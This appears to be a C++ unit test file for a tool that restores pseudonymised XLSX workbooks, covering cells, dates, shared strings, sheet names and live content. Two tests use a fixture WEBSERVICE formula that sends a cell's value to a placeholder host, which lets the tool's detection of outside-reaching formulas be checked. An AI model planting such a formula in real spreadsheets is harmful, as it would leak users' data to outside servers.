// The workbook restore end to end: what each member becomes, the cells of a
// worksheet, shared strings counted per cell, sheet names, and a workbook
// whose live content keeps it from being recalculated.
#include "morva/core/formats/sheets/restore/workbook.hpp"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdint>
#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "morva/core/errors.hpp"
#include "morva/core/formats/container/zipwriter.hpp"
#include "morva/core/formats/sheets/xlsx/writer/recalc.hpp"
#include "tests/core/formats/sheets/restore/restore_support.hpp"
#include "tests/core/formats/sheets/xlsx/writer/workbook_support.hpp"
#include "tests/support/files.hpp"
#include "tests/support/morva_error.hpp"

namespace morva::core::formats::sheets::restore {
namespace MORVA_TEST_FILE {

namespace fs = std::filesystem;
using core::restore::RestoreCounts;
using core::restore::RestoreIssue;
using testing::counted;
using testing::sample_map;
using xlsx::testing::Members;
using xlsx::testing::open_workbook;
using xlsx::testing::read_package;
using xlsx::testing::workbook;
using xlsx::testing::worksheet;
using xlsx::testing::write_package;

constexpr const char* kPivotDef =
    "<pivotCacheDefinition xmlns=\"m\" r:id=\"rId1\" refreshOnLoad=\"0\" recordCount=\"2\">"
    "<cacheSource type=\"worksheet\"><worksheetSource ref=\"A1:B3\" sheet=\"Sheet1\"/>"
    "</cacheSource></pivotCacheDefinition>";

void replace_in(Members& members, const std::string& name, std::string_view from,
                std::string_view to) {
  for (auto& [n, data] : members) {
    if (n == name) data.replace(data.find(from), from.size(), to);
  }
}

// Restores `members` with `map` (the sample map); returns the output's members.
struct Restored {
  xlsx::testing::ReadBack back;
  RestoreCounts counts;
};

Restored run(const Members& members, const core::restore::ReverseMap& map = sample_map()) {
  ::morva::testing::ScratchDir dir;
  write_package(dir.path("in.xlsx"), members, {{2021, 6, 7, 8, 9, 10}, 0x81A40000});
  auto sf = open_workbook(dir.path("in.xlsx"));
  Restored out;
  restore_xlsx(*sf, map, dir.path("out.xlsx"), out.counts);
  out.back = read_package(dir.path("out.xlsx"));
  return out;
}

TEST(RestoreXlsxTest, WithoutFakesOnlyRecalcAndRefreshChange) {
  Members members =
      workbook({worksheet("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c><c r=\"B1\"><v>5</v></c>"
                          "<c r=\"C1\" t=\"inlineStr\"><is><t>plain</t></is></c></row>")},
               std::vector<std::string>{"nothing"});
  members.emplace_back("xl/media/", "");
  members.emplace_back("xl/pivotCache/pivotCacheDefinition1.xml", kPivotDef);
  members.emplace_back("xl/pivotCache/pivotCacheRecords1.xml", "<pivotCacheRecords/>");
  members.emplace_back("xl/charts/chart1.xml",
                       "<c:chartSpace xmlns:c=\"c\"><c:f>Sheet1!A1</c:f></c:chartSpace>");
  const Restored out = run(members);

  std::vector<std::string> names;
  for (const auto& entry : out.back.entries) {
    names.push_back(entry.filename);
    EXPECT_EQ(entry.date_time, (container::ZipDateTime{2021, 6, 7, 8, 9, 10})) << entry.filename;
    EXPECT_EQ(entry.external_attr, 0x81A40000u) << entry.filename;
  }
  std::vector<std::string> expected_names;
  for (const auto& [name, data] : members) {
    if (!name.ends_with('/')) expected_names.push_back(name);
  }
  EXPECT_EQ(names, expected_names);
  for (const auto& [name, data] : members) {
    if (name.ends_with('/')) continue;
    std::string expected = data;
    if (name == "xl/workbook.xml") expected = xlsx::set_full_calc(data, name);
    if (name == "xl/pivotCache/pivotCacheDefinition1.xml") {
      expected =
          "<pivotCacheDefinition xmlns=\"m\" r:id=\"rId1\" recordCount=\"2\" refreshOnLoad=\"1\">"
          "<cacheSource type=\"worksheet\"><worksheetSource ref=\"A1:B3\" sheet=\"Sheet1\"/>"
          "</cacheSource></pivotCacheDefinition>";
    }
    EXPECT_EQ(out.back.members.at(name), expected) << name;
  }
  EXPECT_NE(out.back.members.at("xl/workbook.xml"), members[2].second);
  EXPECT_EQ(out.counts, (RestoreCounts{}));
}

struct CellCase {
  const char* label;
  const char* cell;  // in row 2, under a header text in row 1
  bool date1904;
  const char* expected;
  RestoreCounts counts;
};

class RestoreCellTest : public ::testing::TestWithParam<CellCase> {};

TEST_P(RestoreCellTest, Cell) {
  const std::string rows = std::string("<row r=\"2\">") + GetParam().cell + "</row>";
  const Restored out = run(workbook({worksheet(rows)}, std::nullopt, GetParam().date1904));
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
            worksheet(std::string("<row r=\"2\">") + GetParam().expected + "</row>"));
  RestoreCounts counts = out.counts;
  counts.issues.clear();
  EXPECT_EQ(counts, GetParam().counts);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, RestoreCellTest,
    ::testing::Values(
        // Style 1 is a date format, 2 a time of day, 3 currency (workbook_support.hpp).
        CellCase{"date_1900", "<c r=\"A2\" s=\"1\"><v>45292</v></c>", false,
                 "<c r=\"A2\" s=\"1\"><v>36297</v></c>", counted(1)},
        // Ten decimals of this serial read back a few microseconds off the
        // original date-time, so the whole serial is written.
        CellCase{"date_1904", "<c r=\"A2\" s=\"1\"><v>45292</v></c>", true,
                 "<c r=\"A2\" s=\"1\"><v>35463.17020833334</v></c>", counted(1)},
        CellCase{"general_is_a_number",
                 "<c r=\"A2\"><v>45292</v></c>",
                 false,
                 "<c r=\"A2\"><v>45292</v></c>",
                 {}},
        CellCase{"number", "<c r=\"A2\" s=\"3\"><v>12.5</v></c>", false,
                 "<c r=\"A2\" s=\"3\"><v>1234.5</v></c>", counted(1)},
        CellCase{"time_format_is_a_number", "<x:c r=\"A2\" s=\"2\"><x:v>-7</x:v></x:c>", false,
                 "<x:c r=\"A2\" s=\"2\"><x:v>99</x:v></x:c>", counted(1)},
        CellCase{"number_of_text_original", "<c r=\"A2\" vm=\"1\"><v>8</v></c>", false,
                 "<c r=\"A2\" t=\"inlineStr\"><is><t>J.P. Rossi</t></is></c>", counted(1)},
        CellCase{"ambiguous_number", "<c r=\"A2\"><v>2.25</v></c>", false,
                 "<c r=\"A2\"><v>2.25</v></c>", counted(0, 0, 1)},
        CellCase{"date_out_of_range",
                 "<c r=\"A2\" s=\"1\"><v>3000000</v></c>",
                 false,
                 "<c r=\"A2\" s=\"1\"><v>3000000</v></c>",
                 {}},
        CellCase{"date_not_finite",
                 "<c r=\"A2\" s=\"1\"><v>inf</v></c>",
                 false,
                 "<c r=\"A2\" s=\"1\"><v>inf</v></c>",
                 {}},
        CellCase{"inline_integer_original",
                 "<c r=\"A2\" s=\"3\" t=\"inlineStr\"><is><t>4711</t></is></c>", false,
                 "<c r=\"A2\" s=\"3\"><v>42</v></c>", counted(1)},
        CellCase{"inline_number_form", "<c r=\"A2\" t=\"inlineStr\"><is><t>12.50</t></is></c>",
                 false, "<c r=\"A2\" t=\"inlineStr\"><is><t>1234.5</t></is></c>", counted(1)},
        // A tool that wrote a copy's number or date as text its own way.
        CellCase{"inline_grouped_number",
                 "<c r=\"A2\" t=\"inlineStr\"><is><t>1,012.50</t></is></c>", false,
                 "<c r=\"A2\" t=\"inlineStr\"><is><t>3,456.25</t></is></c>", counted(1)},
        CellCase{"number_of_an_amount_text", "<c r=\"A2\" s=\"3\"><v>41978.08</v></c>", false,
                 "<c r=\"A2\" s=\"3\" t=\"inlineStr\"><is><t>20.905,50 \xe2\x82\xac</t></is></c>",
                 counted(1)},
        CellCase{"date_of_a_date_text", "<c r=\"A2\" s=\"1\"><v>25994</v></c>", false,
                 "<c r=\"A2\" s=\"1\"><v>25701</v></c>", counted(1)},
        CellCase{"inline_iso_date_of_a_date_text",
                 "<c r=\"A2\" t=\"inlineStr\"><is><t>1971-03-02</t></is></c>", false,
                 "<c r=\"A2\" t=\"inlineStr\"><is><t>1970-05-13</t></is></c>", counted(1)},
        CellCase{"inline_comma_never",
                 "<c r=\"A2\" t=\"inlineStr\"><is><t>12,50</t></is></c>",
                 false,
                 "<c r=\"A2\" t=\"inlineStr\"><is><t>12,50</t></is></c>",
                 {}},
        CellCase{"inline_inside", "<c r=\"A2\" t=\"inlineStr\"><is><t>to Lena Vogt</t></is></c>",
                 false, "<c r=\"A2\" t=\"inlineStr\"><is><t>to Anna Rossi</t></is></c>",
                 counted(0, 1)},
        CellCase{"iso_date", "<c r=\"A2\" t=\"d\"><v>2024-03-05</v></c>", false,
                 "<c r=\"A2\" t=\"d\"><v>1998-12-31T00:00:00</v></c>", counted(1)},
        CellCase{"iso_date_to_date_time", "<c r=\"A2\" t=\"d\"><v>2028-01-02T00:00</v></c>", false,
                 "<c r=\"A2\" t=\"d\"><v>2001-02-03T04:05:06</v></c>", counted(1)},
        CellCase{"iso_not_a_date",
                 "<c r=\"A2\" t=\"d\"><v>soon</v></c>",
                 false,
                 "<c r=\"A2\" t=\"d\"><v>soon</v></c>",
                 {}},
        CellCase{"formula_literal",
                 "<c r=\"A2\" t=\"str\"><f>COUNTIF(B:B,\"Lena Vogt\")</f><v>1</v></c>", false,
                 "<c r=\"A2\"><f>COUNTIF(B:B,\"Anna Rossi\")</f></c>", counted(1, 0, 0, 1)},
        CellCase{"formula_quotes_doubled", "<c r=\"A2\"><f>COUNTIF(B:B,\"Ben Kurz\")</f></c>",
                 false, "<c r=\"A2\"><f>COUNTIF(B:B,\"Jo \"\"JJ\"\" Ma\")</f></c>",
                 counted(1, 0, 0, 1)},
        CellCase{"formula_cached_value_dropped", "<c r=\"A2\"><f>1+1</f><v>2</v></c>", false,
                 "<c r=\"A2\"><f>1+1</f></c>", counted(0, 0, 0, 1)},
        CellCase{"formula_untouched", "<c r=\"A2\"><f>1+1</f></c>", false,
                 "<c r=\"A2\"><f>1+1</f></c>", counted(0, 0, 0, 1)},
        CellCase{"boolean_stays",
                 "<c r=\"A2\" t=\"b\"><v>1</v></c>",
                 false,
                 "<c r=\"A2\" t=\"b\"><v>1</v></c>",
                 {}}),
    [](const auto& info) { return std::string(info.param.label); });

// A legacy workbook's elapsed times were faked as the numbers they store,
// and the copy kept their elapsed format ([h]:mm reads as a date format):
// under it a number fake comes back as its number, a date fake still as its
// date; under a plain date format a number is still no fake.
// A number the export left as it was (zero under a scale) lost nothing:
// beside restored numbers, only the rewritten one is a partial cell.
TEST(RestoreXlsxTest, NumbersTheExportKeptAreNoPartialCells) {
  std::string rows;
  for (int r = 2; r <= 4; ++r) {
    const std::string n = std::to_string(r);
    rows += "<row r=\"" + n + "\"><c r=\"C" + n + "\" s=\"3\"><v>12.5</v></c></row>";
  }
  rows +=
      "<row r=\"5\"><c r=\"C5\" s=\"3\"><v>0</v></c></row>"
      "<row r=\"6\"><c r=\"C6\" s=\"3\"><v>-0.0</v></c></row>"
      "<row r=\"7\"><c r=\"C7\" s=\"3\"><v>999.5</v></c></row>";
  ::morva::testing::ScratchDir dir;
  write_package(dir.path("in.xlsx"), workbook({worksheet(rows)}));
  auto sf = open_workbook(dir.path("in.xlsx"));
  auto map = sample_map();
  map.add(Raw(0.0), Raw(0.0));
  RestoreCounts counts;
  restore_xlsx(*sf, map, dir.path("out.xlsx"), counts);
  EXPECT_EQ(counts.cells, 3);
  EXPECT_EQ(counts.issues, (std::vector<RestoreIssue>{{"Sheet1", 3, "partial", 1, {"C7"}}}));
}

// A legacy workbook's elapsed times were faked as the numbers they store,
// and the copy kept their elapsed format ([h]:mm reads as a date format):
// under it a number fake comes back as its number, also when a tool wrote
// it back rounded to the millisecond (D2, a third of a millisecond off; E2,
// a whole millisecond off, is no fake), a date fake still as its date; under
// a plain date format a number is still no fake.
TEST(RestoreXlsxTest, ElapsedTimesComeBackAsTheNumbersTheyWere) {
  Members members = workbook({worksheet(
      "<row r=\"2\"><c r=\"A2\" s=\"4\"><v>12.5</v></c><c r=\"B2\" s=\"4\"><v>45292</v></c>"
      "<c r=\"C2\" s=\"1\"><v>12.5</v></c><c r=\"D2\" s=\"4\"><v>12.500000003858</v></c>"
      "<c r=\"E2\" s=\"4\"><v>12.49999998842</v></c></row>")});
  replace_in(members, "xl/styles.xml", "<numFmts count=\"1\">",
             "<numFmts count=\"2\"><numFmt numFmtId=\"165\" formatCode=\"[h]:mm\"/>");
  replace_in(members, "xl/styles.xml", "<cellXfs count=\"4\">", "<cellXfs count=\"5\">");
  replace_in(members, "xl/styles.xml", "</cellXfs>", "<xf numFmtId=\"165\"/></cellXfs>");
  const Restored out = run(members);
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
            worksheet("<row r=\"2\"><c r=\"A2\" s=\"4\"><v>1234.5</v></c>"
                      "<c r=\"B2\" s=\"4\"><v>36297</v></c>"
                      "<c r=\"C2\" s=\"1\"><v>12.5</v></c>"
                      "<c r=\"D2\" s=\"4\"><v>1234.5</v></c>"
                      "<c r=\"E2\" s=\"4\"><v>12.49999998842</v></c></row>"));
  EXPECT_EQ(out.counts.cells, 3);
}

// A tool that keeps 15 significant digits wrote the copy's longer fakes back
// rounded: they come back, while a number that only lies near a fake, and a
// short fake's computed neighbour, stay.
TEST(RestoreXlsxTest, FakesWrittenBackWithFifteenDigitsComeBack) {
  const std::string rows =
      "<row r=\"2\"><c r=\"A2\" s=\"3\"><v>1490245867211400</v></c>"
      "<c r=\"B2\" s=\"3\"><v>277500817.506945</v></c>"
      "<c r=\"C2\" s=\"3\"><v>277500817.50694</v></c>"
      "<c r=\"D2\" s=\"3\"><v>12.5000000000001</v></c></row>";
  auto map = sample_map();
  map.add(Raw(std::int64_t{1000000000000000}), Raw(std::int64_t{1490245867211404}));
  map.add(Raw(123456789.123), Raw(277500817.5069454));
  const Restored out = run(workbook({worksheet(rows)}), map);
  EXPECT_EQ(out.counts.cells, 2);
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
            worksheet("<row r=\"2\"><c r=\"A2\" s=\"3\"><v>1000000000000000</v></c>"
                      "<c r=\"B2\" s=\"3\"><v>123456789.123</v></c>"
                      "<c r=\"C2\" s=\"3\"><v>277500817.50694</v></c>"
                      "<c r=\"D2\" s=\"3\"><v>12.5000000000001</v></c></row>"));
}

// A tool that took long text fakes, and text fakes with decimals, for
// numbers wrote them back as number cells; with only texts in the map, such
// a cell still finds its original, and a short number finds no code.
TEST(RestoreXlsxTest, TextFakesAToolWroteAsNumbersComeBack) {
  core::restore::ReverseMap map;
  map.add(Raw(std::string("4400000000")), Raw(std::string("6779158451")));
  map.add(Raw(std::string("+39 06 1234")), Raw(std::string("+390677123")));
  map.add(Raw(std::string("Anna Rossi")), Raw(std::string("Lena Vogt")));
  map.add(Raw(std::string("0012")), Raw(std::string("0042")));
  map.add(Raw(std::string("16891.38")), Raw(std::string("36811.70")));
  const Restored out =
      run(workbook({worksheet("<row r=\"2\"><c r=\"A2\"><v>6779158451</v></c>"
                              "<c r=\"B2\"><v>390677123</v></c><c r=\"C2\"><v>42</v></c>"
                              "<c r=\"D2\"><v>36811.7</v></c></row>")}),
          map);
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
            worksheet("<row r=\"2\"><c r=\"A2\" t=\"inlineStr\"><is><t>4400000000</t></is></c>"
                      "<c r=\"B2\" t=\"inlineStr\"><is><t>+39 06 1234</t></is></c>"
                      "<c r=\"C2\"><v>42</v></c>"
                      "<c r=\"D2\" t=\"inlineStr\"><is><t>16891.38</t></is></c></row>"));
  EXPECT_EQ(out.counts.cells, 3);
}

// A tool that wrote a phone number grouped its own way in a text cell: it
// comes back as its original, in that grouping.
TEST(RestoreXlsxTest, AGroupedPhoneComesBack) {
  core::restore::ReverseMap map;
  map.add(Raw(std::string("+39 337 2472982")), Raw(std::string("+39 331 1261287")));
  const Restored out = run(
      workbook({worksheet("<row r=\"2\"><c r=\"A2\" t=\"inlineStr\"><is><t>+393311261287</t></is>"
                          "</c></row>")}),
      map);
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
            worksheet("<row r=\"2\"><c r=\"A2\" t=\"inlineStr\"><is><t>+393372472982</t></is>"
                      "</c></row>"));
  EXPECT_EQ(out.counts.cells, 1);
}

// A tool that upper-cased a column of names: each comes back as its
// original in upper case; a name in mixed case that is no fake stays.
TEST(RestoreXlsxTest, AFakeInAnotherCaseComesBackInThatCase) {
  core::restore::ReverseMap map;
  map.add(Raw(std::string("Linda O'Neil")), Raw(std::string("Evie O'Hara")));
  const Restored out = run(
      workbook({worksheet("<row r=\"2\"><c r=\"A2\" t=\"inlineStr\"><is><t>EVIE O'HARA</t></is></c>"
                          "<c r=\"B2\" t=\"inlineStr\"><is><t>Evie O'HARA</t></is></c></row>")}),
      map);
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
            worksheet("<row r=\"2\"><c r=\"A2\" t=\"inlineStr\"><is><t>LINDA O'NEIL</t></is></c>"
                      "<c r=\"B2\" t=\"inlineStr\"><is><t>Evie O'HARA</t></is></c></row>"));
  EXPECT_EQ(out.counts.cells, 1);
}

// A tool that took a column of codes for numbers wrote them back as number
// cells without their leading zeros: that column's cells come back as the
// codes, while the same numbers among the counts of another column stay.
TEST(RestoreXlsxTest, ACodeColumnAToolWroteAsNumbersComesBack) {
  core::restore::ReverseMap map;
  map.add(Raw(std::string("Code")), Raw(std::string("Code")));
  map.add(Raw(std::string("0012")), Raw(std::string("0047")));
  map.add(Raw(std::string("0345")), Raw(std::string("0081")));
  map.add(Raw(std::string("0999")), Raw(std::string("0007")));
  std::string rows = "<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Code</t></is></c></row>";
  const char* codes[] = {"47", "81", "7", "3"};
  const char* counts[] = {"47", "3", "12", "81"};
  for (int i = 0; i < 4; ++i) {
    const std::string r = std::to_string(i + 2);
    rows += "<row r=\"" + r + "\"><c r=\"A" + r + "\"><v>" + codes[i] + "</v></c><c r=\"B" + r +
            "\"><v>" + counts[i] + "</v></c></row>";
  }
  const Restored out = run(workbook({worksheet(rows)}), map);
  std::string expected = "<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Code</t></is></c></row>";
  const char* originals[] = {"0012", "0345", "0999"};
  for (int i = 0; i < 4; ++i) {
    const std::string r = std::to_string(i + 2);
    const std::string a = i < 3 ? std::string("<c r=\"A") + r + "\" t=\"inlineStr\"><is><t>" +
                                      originals[i] + "</t></is></c>"
                                : std::string("<c r=\"A") + r + "\"><v>3</v></c>";
    expected +=
        "<row r=\"" + r + "\">" + a + "<c r=\"B" + r + "\"><v>" + counts[i] + "</v></c></row>";
  }
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"), worksheet(expected));
  EXPECT_EQ(out.counts.cells, 3);
  // The one number of the code column that is no code is pointed out.
  ASSERT_EQ(out.counts.issues.size(), 1U);
  EXPECT_EQ(out.counts.issues[0].kind, "partial");
  EXPECT_EQ(out.counts.issues[0].cells, std::vector<std::string>{"A5"});
}

TEST(RestoreXlsxTest, SharedStringsCountPerCellAndStayIndexed) {
  const std::string rows =
      "<row r=\"1\"><c r=\"A1\" t=\"s\"><v>1</v></c></row>"
      "<row r=\"2\"><c r=\"A2\" t=\"s\"><v>0</v></c><c r=\"B2\" t=\"s\"><v>2</v></c></row>"
      "<row r=\"3\"><c r=\"A3\" t=\"s\"><v>0</v></c><c r=\"B3\" t=\"s\"><v> 9 </v></c></row>"
      "<row r=\"4\"><c r=\"A4\" t=\"s\"><v>0</v></c><c r=\"B4\" t=\"s\"><v>-1</v></c></row>";
  Members members =
      workbook({worksheet(rows)}, std::vector<std::string>{"Lena Vogt", "Name", "  "});
  // The table before the worksheets, then after them, as other writers place it.
  for (const bool table_last : {false, true}) {
    SCOPED_TRACE(table_last);
    if (table_last) {
      const auto table = std::find_if(members.begin(), members.end(), [](const auto& member) {
        return member.first == "xl/sharedStrings.xml";
      });
      std::rotate(table, table + 1, members.end());
    }
    const Restored out = run(members);
    EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"), worksheet(rows));
    EXPECT_EQ(out.back.members.at("xl/sharedStrings.xml"),
              xlsx::testing::shared_strings({"Anna Rossi", "Name", "  "}));
    EXPECT_EQ(out.back.entries.back().filename,
              table_last ? "xl/sharedStrings.xml" : "xl/worksheets/sheet1.xml");
    for (const container::ZipInfo& info : out.back.entries) {
      EXPECT_EQ(info.external_attr, 0x81A40000u) << info.filename;
      EXPECT_EQ(info.date_time.year, 2021) << info.filename;
    }
    EXPECT_EQ(out.counts.cells, 3);
    // The index past the table's end (B3) is missed; blank and negative ones are not noted.
    EXPECT_TRUE(out.counts.issues.empty());
  }
}

TEST(RestoreXlsxTest, PartialColumnsNameTheRestoredSheet) {
  Members members = workbook(
      {worksheet("<row r=\"1\"><c r=\"B1\" t=\"inlineStr\"><is><t>Customer</t></is></c></row>"
                 "<row r=\"2\"><c r=\"B2\" t=\"inlineStr\"><is><t>Lena Vogt</t></is></c></row>"
                 "<row r=\"3\"><c r=\"B3\" t=\"inlineStr\"><is><t>Ben Kurz</t></is></c></row>"
                 "<row r=\"4\"><c r=\"B4\" t=\"inlineStr\"><is><t>Lena VOGT</t></is></c></row>"
                 "<row r=\"5\"><c r=\"B5\" t=\"inlineStr\"><is><t>Max</t></is></c></row>")});
  replace_in(members, "xl/workbook.xml", "name=\"Sheet1\"", "name=\"Lena Vogt\"");
  const Restored out = run(members);
  EXPECT_EQ(out.counts.issues,
            (std::vector<RestoreIssue>{{"Anna Rossi", 2, "ambiguous", 1, {"B5"}},
                                       {"Anna Rossi", 2, "partial", 1, {"B4"}}}));
}

TEST(RestoreXlsxTest, ASheetOfManySegmentsCountsAndNotesInItsOrder) {
  // About 11 MB of rows, a few segments handled side by side: the issues
  // name the first cells in the sheet's order, the counts are the whole's.
  constexpr int kRows = 150'000;
  std::string rows = "<row r=\"1\"><c r=\"B1\" t=\"inlineStr\"><is><t>Customer</t></is></c></row>";
  std::int64_t restored = 0;
  for (int r = 2; r <= kRows; ++r) {
    const std::string n = std::to_string(r);
    const char* text = r % 20'000 == 0 ? "Max" : r % 30'000 == 1 ? "Lena VOGT" : "Lena Vogt";
    if (r % 20'000 != 0 && r % 30'000 != 1) ++restored;
    rows += "<row r=\"" + n + "\"><c r=\"B" + n + "\" t=\"inlineStr\"><is><t>" + text +
            "</t></is></c></row>";
  }
  ASSERT_GT(rows.size(), 2 * xlsx::CHUNK);
  const Restored out = run(workbook({worksheet(rows)}));
  EXPECT_EQ(out.counts.cells, restored);
  EXPECT_EQ(out.counts.ambiguous, 7);
  EXPECT_EQ(out.counts.issues,
            (std::vector<RestoreIssue>{
                {"Sheet1",
                 2,
                 "ambiguous",
                 7,
                 {"B20000", "B40000", "B60000", "B80000", "B100000", "B120000"}},
                {"Sheet1", 2, "partial", 4, {"B30001", "B60001", "B90001", "B120001"}}}));
  const std::string& sheet = out.back.members.at("xl/worksheets/sheet1.xml");
  EXPECT_EQ(sheet.find("Lena Vogt"), std::string::npos);
  EXPECT_NE(sheet.find("<c r=\"B149999\" t=\"inlineStr\"><is><t>Anna Rossi</t></is></c>"),
            std::string::npos);
}

TEST(RestoreXlsxTest, ATextMapLeavesSheetsWithoutItsFakesStoredAsTheyWere) {
  // With no number or date to restore, a worksheet none of whose cells
  // changes (its fakes are all shared strings) is copied as stored, while
  // one with a fake in its last cell, segments after its first, is
  // rewritten; each cell is counted once either way. Both are stored
  // uncompressed in the copy, which no rewrite writes.
  std::string numbers;
  for (int r = 1; r <= 180'000; ++r) {
    const std::string n = std::to_string(r);
    numbers += "<row r=\"" + n + "\"><c r=\"A" + n + "\"><v>" + n + "</v></c></row>";
  }
  ASSERT_GT(numbers.size(), 2 * xlsx::CHUNK);
  const std::string shared =
      "<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c><c r=\"B1\"><v>42</v></c>"
      "<c r=\"C1\" t=\"inlineStr\"><is><t>Customer</t></is></c></row>"
      "<row r=\"2\"><c r=\"A2\" t=\"s\"><v>0</v></c><c r=\"B2\" t=\"s\"><v>1</v></c></row>";
  const std::string last =
      "<row r=\"180001\"><c r=\"B180001\" t=\"inlineStr\"><is><t>Lena Vogt</t></is></c></row>";
  const Members members = workbook({worksheet(shared), worksheet(numbers + last)},
                                   std::vector<std::string>{"Lena Vogt", "Max"});
  ::morva::testing::ScratchDir dir;
  {
    container::ZipWriter zip(dir.path("in.xlsx"));
    for (const auto& [name, data] : members) {
      zip.add(name, data,
              name.starts_with("xl/worksheets/") ? container::ZipMethod::STORED
                                                 : container::ZipMethod::DEFLATED);
    }
    zip.close();
  }
  core::restore::ReverseMap map;
  map.add(testing::text("Anna Rossi"), testing::text("Lena Vogt"));
  auto sf = open_workbook(dir.path("in.xlsx"));
  RestoreCounts counts;
  restore_xlsx(*sf, map, dir.path("out.xlsx"), counts);
  const xlsx::testing::ReadBack back = read_package(dir.path("out.xlsx"));
  EXPECT_EQ(back.members.at("xl/worksheets/sheet1.xml"), worksheet(shared));
  EXPECT_EQ(back.members.at("xl/worksheets/sheet2.xml"),
            worksheet(numbers + "<row r=\"180001\"><c r=\"B180001\" t=\"inlineStr\"><is><t>Anna "
                                "Rossi</t></is></c></row>"));
  EXPECT_EQ(back.members.at("xl/sharedStrings.xml"),
            xlsx::testing::shared_strings({"Anna Rossi", "Max"}));
  std::map<std::string, std::uint16_t> methods;
  for (const container::ZipInfo& info : back.entries) methods[info.filename] = info.compress_type;
  EXPECT_EQ(methods.at("xl/worksheets/sheet1.xml"), 0);
  EXPECT_EQ(methods.at("xl/worksheets/sheet2.xml"), 8);
  EXPECT_EQ(counts.cells, 3);
  EXPECT_TRUE(counts.issues.empty());
}

TEST(RestoreXlsxTest, SheetNamesComeBackAndReferencesFollow) {
  Members members =
      workbook({worksheet("<row r=\"1\"><c r=\"A1\"><f>'Lena Vogt'!A1&amp;\"x\"</f></c></row>"),
                worksheet("<row r=\"1\"><c r=\"A1\"><v>1</v></c></row>")});
  replace_in(members, "xl/workbook.xml", "name=\"Sheet2\"", "name=\"Lena Vogt\"");
  members.emplace_back("xl/charts/chart1.xml",
                       "<c:chartSpace xmlns:c=\"c\"><c:f>'Lena Vogt'!$A$1</c:f></c:chartSpace>");
  const Restored out = run(members);
  const std::string& wb = out.back.members.at("xl/workbook.xml");
  EXPECT_NE(wb.find("name=\"Anna Rossi\""), std::string::npos);
  EXPECT_EQ(wb.find("Lena Vogt"), std::string::npos);
  EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"),
            worksheet("<row r=\"1\"><c r=\"A1\"><f>'Anna Rossi'!A1&amp;\"x\"</f></c></row>"));
  EXPECT_EQ(out.back.members.at("xl/charts/chart1.xml"),
            "<c:chartSpace xmlns:c=\"c\"><c:f>'Anna Rossi'!$A$1</c:f></c:chartSpace>");
}

TEST(RestoreXlsxTest, LiveContentKeepsTheWorkbookFromRunningOnOpen) {
  Members members = workbook({worksheet(
      "<row r=\"1\"><c r=\"A1\" t=\"str\"><f>_xlfn.WEBSERVICE(\"https://x.example/?\"&amp;B1)</f>"
      "<v>ok</v></c><c r=\"B1\" t=\"inlineStr\"><is><t>Lena Vogt</t></is></c></row>"
      "<row r=\"2\"><c r=\"A2\" t=\"str\"><f>\"Lena Vogt\"</f><v>Lena Vogt</v></c></row>")});
  members.emplace_back("xl/pivotCache/pivotCacheDefinition1.xml", kPivotDef);
  members.emplace_back("xl/vbaProject.bin", std::string("\xD0\xCF\x11\xE0", 4));
  const Restored out = run(members);
  EXPECT_EQ(out.back.members.at("xl/workbook.xml"), members[2].second);
  EXPECT_EQ(out.back.members.at("xl/pivotCache/pivotCacheDefinition1.xml"), kPivotDef);
  EXPECT_EQ(out.back.members.at("xl/vbaProject.bin"), std::string("\xD0\xCF\x11\xE0", 4));
  // Values restored, formulas keep their cached results and types.
  EXPECT_EQ(
      out.back.members.at("xl/worksheets/sheet1.xml"),
      worksheet(
          "<row r=\"1\"><c r=\"A1\" "
          "t=\"str\"><f>_xlfn.WEBSERVICE(\"https://x.example/?\"&amp;B1)</f>"
          "<v>ok</v></c><c r=\"B1\" t=\"inlineStr\"><is><t>Anna Rossi</t></is></c></row>"
          "<row r=\"2\"><c r=\"A2\" t=\"str\"><f>\"Anna Rossi\"</f><v>Lena Vogt</v></c></row>"));
  ASSERT_GE(out.counts.issues.size(), 2u);
  EXPECT_EQ(out.counts.issues[0], (RestoreIssue{"", 0, "vba_code", 1, {}}));
  EXPECT_EQ(out.counts.issues[1], (RestoreIssue{"Sheet1", 0, "outside_formula", 1, {"A1"}}));
}

TEST(RestoreXlsxTest, AnOutsideFormulaAloneIsFoundOnTheWay) {
  // No part and no defined name is live: the worksheets are written live and
  // their formulas looked at as they are. A formula that reaches outside, on
  // the first sheet or the last, drops that copy; the one written instead
  // keeps every cached result, leaves the workbook's calculation alone and
  // counts each cell once.
  const std::string outside =
      "<c r=\"A1\" t=\"str\"><f>_xlfn.WEBSERVICE(\"https://x.example/\")</f><v>ok</v></c>";
  const std::string plain = "<c r=\"A1\" t=\"str\"><f>\"x\"</f><v>x</v></c>";
  const auto text = [](const char* t) {
    return std::string("<c r=\"B1\" t=\"inlineStr\"><is><t>") + t + "</t></is></c>";
  };
  for (const int live : {1, 2}) {
    SCOPED_TRACE(live);
    const auto sheet = [&](int s, const char* value) {
      return worksheet("<row r=\"1\">" + (s == live ? outside : plain) + text(value) + "</row>");
    };
    const Members members = workbook({sheet(1, "Lena Vogt"), sheet(2, "Lena Vogt")});
    const Restored out = run(members);
    EXPECT_EQ(out.back.members.at("xl/workbook.xml"), members[2].second);
    EXPECT_EQ(out.back.members.at("xl/worksheets/sheet1.xml"), sheet(1, "Anna Rossi"));
    EXPECT_EQ(out.back.members.at("xl/worksheets/sheet2.xml"), sheet(2, "Anna Rossi"));
    EXPECT_EQ(out.counts.cells, 2);
    EXPECT_EQ(out.counts.formulas, 2);
    const std::string title = "Sheet" + std::to_string(live);
    EXPECT_EQ(out.counts.issues,
              (std::vector<RestoreIssue>{{title, 0, "outside_formula", 1, {"A1"}}}));
  }
}

